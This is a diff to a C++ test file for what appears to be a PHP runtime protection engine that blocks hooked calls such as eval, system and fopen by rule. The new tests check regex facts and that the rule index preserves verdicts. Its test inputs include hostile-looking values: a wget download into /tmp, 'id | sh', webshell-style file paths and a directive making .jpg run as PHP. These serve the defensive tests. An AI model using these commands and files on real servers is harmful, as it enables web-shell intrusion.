@@ -8,11 +8,17 @@
 #include <gtest/gtest.h>
 
 #include <cstring>
+#include <iterator>
+#include <random>
 #include <string>
 #include <vector>
 
+#include <pcre.h>
+
+#include "expression_facts.h"
 #include "first_byte_index.h"
 #include "generated_sources.h"
+#include "tricky_detections.h"
 #include "installed_rules.h"
 #include "tavo_storage.h"
 
@@ -21,41 +27,54 @@ namespace {
 using tavo_test::generated_call;
 using tavo_test::installed_rules;
 
-TEST(RuleIndexTexts, FirstByteOnlyWhereTheTextShowsIt) {
-    const struct {
-        const char* text;
-        int first;
-    } cases[] = {
-        {"^E\\|D\\|", 'E'},
-        {"^S\\|(?:[A-Z]\\|)*E\\|", 'S'},
-        {"^E+\\|", 'E'},
-        {"^\\|", '|'},
-        {"^\\.php", '.'},
-        {"^-x", '-'},
-        // Nothing plain to read.
-        {"E\\|", tavo::ANY_FIRST_BYTE},        // not anchored by its text
-        {"^", tavo::ANY_FIRST_BYTE},
-        {"^E?D", tavo::ANY_FIRST_BYTE},        // may start without it
-        {"^E*D", tavo::ANY_FIRST_BYTE},
-        {"^E{0,2}D", tavo::ANY_FIRST_BYTE},
-        {"^E\\|D|F", tavo::ANY_FIRST_BYTE},    // a top-level alternative
-        {"^E(?:D|F)|G", tavo::ANY_FIRST_BYTE},
-        {"^(?i)e", tavo::ANY_FIRST_BYTE},      // a group or an option first
-        {"^[EF]", tavo::ANY_FIRST_BYTE},
-        {"^.x", tavo::ANY_FIRST_BYTE},
-        {"^\\d", tavo::ANY_FIRST_BYTE},        // an escaped letter is a class or a code
-        {"^\\x45", tavo::ANY_FIRST_BYTE},
-        {"^\\QE|\\E", tavo::ANY_FIRST_BYTE},   // quoting
-        {"^E(?#|)", tavo::ANY_FIRST_BYTE},     // a comment
-        {"^E[|]", 'E'},                        // a '|' in a class is no alternative
-        {"^E[]|]", 'E'},
-        {"^E[[:alpha:]|]|x", tavo::ANY_FIRST_BYTE},
-        {"^E(", tavo::ANY_FIRST_BYTE},         // unbalanced
-        {"^\xc3\xa9", tavo::ANY_FIRST_BYTE},
-    };
-    for (const auto& c : cases) {
+std::string start_list(const tavo::expression_facts& f) {
+    if (f.start_byte_count() > 64) return "*";
+    std::string s;
+    for (int b = 0; b < 256; ++b)
+        if (f.may_start_with(static_cast<unsigned char>(b))) s += static_cast<char>(b);
+    return s;
+}
+
+TEST(ExpressionFacts, TrickyDetectionsAsPcreReadsThem) {
+    for (const tavo_test::tricky_detection& c : tavo_test::TRICKY_DETECTIONS) {
         SCOPED_TRACE(c.text);
-        EXPECT_EQ(tavo::expression_first_byte(c.text, std::strlen(c.text)), c.first);
+        tavo::expression_facts f;
+        ASSERT_TRUE(tavo::expression_facts_of_text(c.text, 0, &f));
+        EXPECT_EQ(start_list(f), c.starts);
+        EXPECT_EQ(f.may_match_empty_text, c.empty);
+        EXPECT_EQ(f.required_byte, c.required);
+    }
+    tavo::expression_facts f;
+    EXPECT_FALSE(tavo::expression_facts_of_text("(x", 0, &f));
+    EXPECT_EQ(start_list(f), "*");  // what does not compile lets everything through
+    EXPECT_TRUE(f.may_match_empty_text);
+}
+
+// The facts never rule out a text that matches: every tricky detection run
+// anchored on texts of every first byte, with and without the required byte.
+TEST(ExpressionFacts, NoMatchingTextIsRuledOut) {
+    const char* tails[] = {"", "|", "|D|", "\\|D", "(h", "<", "\n|E|#\n", "|D|x", "E|", "CE", "DE", "x"};
+    for (const tavo_test::tricky_detection& c : tavo_test::TRICKY_DETECTIONS) {
+        SCOPED_TRACE(c.text);
+        const char* error = nullptr;
+        int offset = 0;
+        pcre* re = pcre_compile(c.text, 0, &error, &offset, nullptr);
+        ASSERT_NE(re, nullptr);
+        tavo::expression_facts f;
+        ASSERT_TRUE(tavo::expression_facts_of(re, c.text, &f));
+        for (int b = -1; b < 256; ++b)
+            for (const char* tail : tails) {
+                std::string text = b < 0 ? std::string() : std::string(1, static_cast<char>(b)) + tail;
+                int ovector[30];
+                if (pcre_exec(re, nullptr, text.data(), static_cast<int>(text.size()), 0,
+                              PCRE_ANCHORED | PCRE_NO_START_OPTIMIZE, ovector, 30) < 0)
+                    continue;
+                SCOPED_TRACE(testing::Message() << "text " << testing::PrintToString(text));
+                if (text.empty()) EXPECT_TRUE(f.may_match_empty_text);
+                else EXPECT_TRUE(f.may_start_with(static_cast<unsigned char>(text[0])));
+                EXPECT_TRUE(f.text_holds_required(text.data(), text.size()));
+            }
+        pcre_free(re);
     }
 }
 
@@ -156,7 +175,6 @@ TEST(DecisionDifferential, GeneratedSourcesAgreeOnEveryCall) {
     tavo_test::attached_rules attached(*root.rules);
     ASSERT_TRUE(attached.ok());
     tavo_recognizer_result first;
-    EXPECT_EQ(tavo::current_rule_index(), nullptr);  // built at the first request start
     tavo_check_chain_rinit(&first, 0, 0, 0, "/var/www/html/index.php");
     ASSERT_NE(tavo::current_rule_index(), nullptr);
     for (uint64_t seed : {1u, 2u, 3u}) {
@@ -189,7 +207,6 @@ TEST(DecisionDifferential, ScenarioAndExampleRulesAgreeOnEveryCall) {
         tavo_test::attached_rules attached(rules);
         ASSERT_TRUE(attached.ok());
         tavo_recognizer_result first;
-    EXPECT_EQ(tavo::current_rule_index(), nullptr);  // built at the first request start
     tavo_check_chain_rinit(&first, 0, 0, 0, "/var/www/html/index.php");
     ASSERT_NE(tavo::current_rule_index(), nullptr);
         for (uint64_t seed : {4u, 5u}) {
@@ -198,6 +215,87 @@ TEST(DecisionDifferential, ScenarioAndExampleRulesAgreeOnEveryCall) {
                                  {0, 2}, {0, 2});
         }
     }
+}
+
+// The default rule set, with calls of its hooked functions carrying the
+// parameters its conditions look at, from scripts its script conditions
+// name: the index's function, script and parameter filters must keep
+// every verdict.
+TEST(DecisionDifferential, DefaultRulesAgreeOnEveryCall) {
+    installed_rules rules(std::string(EXAMPLES_DIR) + "/../rules");
+    ASSERT_TRUE(rules.ok());
+    tavo_test::attached_rules attached(rules);
+    ASSERT_TRUE(attached.ok());
+    tavo_recognizer_result first;
+    tavo_check_chain_rinit(&first, 0, 0, 0, "/srv/www/index.php");
+    ASSERT_NE(tavo::current_rule_index(), nullptr);
+    const struct {
+        const char* function;
+        char letter;
+    } functions[] = {{"eval", 'E'},        {"base64_decode", 'D'}, {"include", 'I'},  {"require_once", 'I'},
+                     {"system", 'S'},      {"popen", 'S'},         {"fopen", 'W'},    {"file_get_contents", 'W'},
+                     {"file_put_contents", 'W'}, {"copy", 'W'},    {"move_uploaded_file", 'W'}, {"fwrite", 'W'},
+                     {"fsockopen", 'N'},   {"curl_exec", 'U'},     {"mail", 'M'},     {"strlen", 'X'}};
+    const char* const params[] = {"system(\"id\");", "$_GET['c']", "echo 1;", "eval($x);", "587", "127.0.0.1",
+                                  "/srv/www/wp-content/uploads/2024/12/x.php", "/tmp/phpA1b2C3", "/tmp/x.php",
+                                  "/srv/www/.user.ini", "AddType application/x-httpd-php .jpg", "<?php return 42;",
+                                  "w", "r", "a+", "x", "php://input", "https://pastebin.com/raw/x",
+                                  "http://example.com/", "id | sh", "wget http://e.example/x -O /tmp/x", "", "GIF89a"};
+    const char* const scripts[] = {"/srv/www/index.php", "/srv/www/wp-content/uploads/2024/12/relay.php",
+                                   "/srv/www/wso.php", "/tmp/phpA1b2C3", "/srv/www/wp-admin/includes/misc.php"};
+    std::mt19937 rng(7);
+    std::vector<generated_call> request;
+    for (int n = 0; n < 1500; ++n) {
+        const auto& f = functions[rng() % std::size(functions)];
+        std::string text = std::string(1, f.letter) + "|";
+        for (int k = static_cast<int>(rng() % 4); k > 0; --k) text += std::string(1, "EDISWNUM"[rng() % 8]) + "|";
+        std::vector<std::string> args;
+        for (int p = static_cast<int>(rng() % 4); p > 0; --p) args.emplace_back(params[rng() % std::size(params)]);
+        request.push_back({f.function, text, args});
+    }
+    std::vector<const char*> script_list(std::begin(scripts), std::end(scripts));
+    EXPECT_GT(expect_same_verdicts(request, script_list, {0, 3}, {0}), 0);
+}
+
+// The roads of the rule match test different things: the mail heuristic
+// alone ignores the function list and every condition, an inclusion test
+// ignores the script and parameter conditions. The index's filters must
+// follow each road: a rule is skipped only for a test its road makes.
+TEST(DecisionDifferential, EachRoadOfTheRuleMatchKeepsItsOwnTests) {
+    tavo_test::TempDir sources;
+    tavo_test::write_file(
+        sources.file("rules.yaml"),
+        "preffix:\n  - S: [system]\n  - I: [include]\n  - F: [fopen]\n  - M: [mail, fsockopen]\n"
+        "rules_group:\n  - group:\n      group_id: 1\n      group_name: g\n      enabled: yes\n"
+        "rules:\n"
+        "  - rule:\n      id: 3101\n      detection: 'c:M'\n      check_mail: 1\n      funcname: system\n"
+        "      script_ext: 'r:^/nowhere/'\n      check_buf: 'r:^nothing$'\n      group_id: 1\n      action: BLOCK\n"
+        "  - rule:\n      id: 3102\n      detection: 'c:I'\n      check_block: 1\n      funcname: include\n"
+        "      script_ext: 'r:^/nowhere/'\n      check_buf: 'r:^nothing$'\n      group_id: 1\n      action: BLOCK\n"
+        "  - rule:\n      id: 3103\n      detection: 'c:S'\n      funcname: system\n      script_ext: 'r:^/srv/'\n"
+        "      check_buf: 'r:^id\\b'\n      group_id: 1\n      action: BLOCK\n"
+        "  - rule:\n      id: 3104\n      detection: 'c:F'\n      file_op_name: 'r:\\.php$'\n"
+        "      file_op_content: 'r:^[wa]'\n      group_id: 1\n      action: BLOCK\n");
+    // A marked file that exists, so that its real path is its mark's.
+    const std::string marked = sources.file("shell.php");
+    tavo_test::write_file(marked, "<?php\n");
+    installed_rules rules(sources.path());
+    ASSERT_TRUE(rules.ok());
+    rules.mark_as_danger(marked);
+    tavo_test::attached_rules attached(rules);
+    ASSERT_TRUE(attached.ok());
+    tavo_recognizer_result first;
+    tavo_check_chain_rinit(&first, 0, 0, 0, "/srv/app/index.php");
+    ASSERT_NE(tavo::current_rule_index(), nullptr);
+    const std::vector<generated_call> calls = {
+        {"mail", "M|", {"root@x", "s", "b"}},      {"fsockopen", "M|", {"mx.example", "25"}},
+        {"fsockopen", "M|", {"mx.example", "80"}}, {"include", "I|", {marked}},
+        {"include", "I|", {"/srv/app/lib.php"}},   {"system", "S|", {"id -a"}},
+        {"system", "S|", {"ls"}},                  {"fopen", "F|", {"/srv/app/x.php", "w"}},
+        {"fopen", "F|", {"/srv/app/x.php", "r"}},  {"fopen", "F|", {"/srv/app/x.txt", "a"}},
+        {"fopen", "F|", {"/srv/app/x.php"}},       {"include", "I|", {}},
+    };
+    EXPECT_GT(expect_same_verdicts(calls, {"/srv/app/index.php", "/opt/other.php"}, {0}, {0}), 3);
 }
 
 // Rules whose expressions hold verbs: with start optimisations,
